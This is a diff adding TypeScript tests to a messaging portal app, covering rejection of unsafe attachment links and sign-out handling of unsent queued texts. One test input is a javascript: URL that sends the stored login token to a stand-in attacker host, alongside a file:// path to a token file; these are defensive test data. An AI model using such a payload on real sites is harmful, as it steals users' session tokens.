@@ -1,3 +1,5 @@
+import { QueuedTextMessage } from '../messaging/queued-text-message';
+import { SecureMessageOutbox } from '../messaging/secure-message-outbox';
 import { FakeSecureStore } from '../platform/secure-store/fake-secure-store';
 import { ChatSettingsModel } from '../settings/chat-settings-model';
 import { ChatSettingsService } from '../settings/chat-settings-service';
@@ -263,9 +265,61 @@ describe('ClientHomePageState Inbox actions', () => {
     await home.state.openAttachment(attachment);
     expect(home.snacks).toEqual(['Bad state: Could not open attachment.']);
   });
+
+  it.each([
+    'javascript:fetch("https://evil.test/?t="+localStorage.getItem("token"))',
+    'intent://scan#Intent;end',
+    'file:///data/user/0/app/files/token',
+    'tel:+911234567890',
+    'http://files.test/a.pdf',
+  ])('never hands the launcher the attachment link %s', async (link) => {
+    const home = homeFixture();
+    home.state.mount();
+    await home.state.openAttachment(new PortalMessageAttachment('a.pdf', link, null));
+    expect(home.launcher.opened).toEqual([]);
+    expect(home.snacks).toEqual(['Bad state: Could not open download link.']);
+  });
 });
 
 describe('ClientHomePageState sign-out', () => {
+  const withUnsent = async (
+    count: number,
+    replies?: NonNullable<Parameters<typeof homeFixture>[0]>['replies'],
+  ) => {
+    const store = new FakeSecureStore({ client_portal_token: 'token', chat_theme: 'dark' });
+    const outbox = new SecureMessageOutbox(store);
+    for (let index = 0; index < count; index += 1) {
+      await outbox.enqueue(new QueuedTextMessage(`q${index}`, 'c1', 'Hello', new Date()));
+    }
+    return homeFixture({ store, replies });
+  };
+
+  it('asks before deleting unsent texts; Cancel keeps everything, Sign out deletes it', async () => {
+    const home = await withUnsent(2);
+    home.state.mount();
+    await home.state.signOut();
+    expect(home.state.snapshot.signOutUnsent).toBe(2);
+    home.state.cancelSignOut();
+    expect(home.state.snapshot.signOutUnsent).toBeNull();
+    expect(home.openLogin).not.toHaveBeenCalled();
+    expect(await new SecureMessageOutbox(home.store).count()).toBe(2);
+
+    await home.state.signOut();
+    await home.state.confirmSignOut();
+    expect(home.openLogin).toHaveBeenCalledTimes(1);
+    expect(Object.fromEntries(home.store.values)).toEqual({ chat_theme: 'dark' });
+  });
+
+  it('deletes the unsent texts unasked when the server ended the session', async () => {
+    const refused = { status: 401, data: { detail: 'Invalid token.' } };
+    const home = await withUnsent(1, { messages: refused });
+    home.state.mount();
+    await settle();
+    expect(home.state.snapshot.signOutUnsent).toBeNull();
+    expect(home.openLogin).toHaveBeenCalledTimes(1);
+    expect(Object.fromEntries(home.store.values)).toEqual({ chat_theme: 'dark' });
+  });
+
   it('forgets the session and opens the login page even when push was never set up', async () => {
     const home = homeFixture();
     home.state.mount();
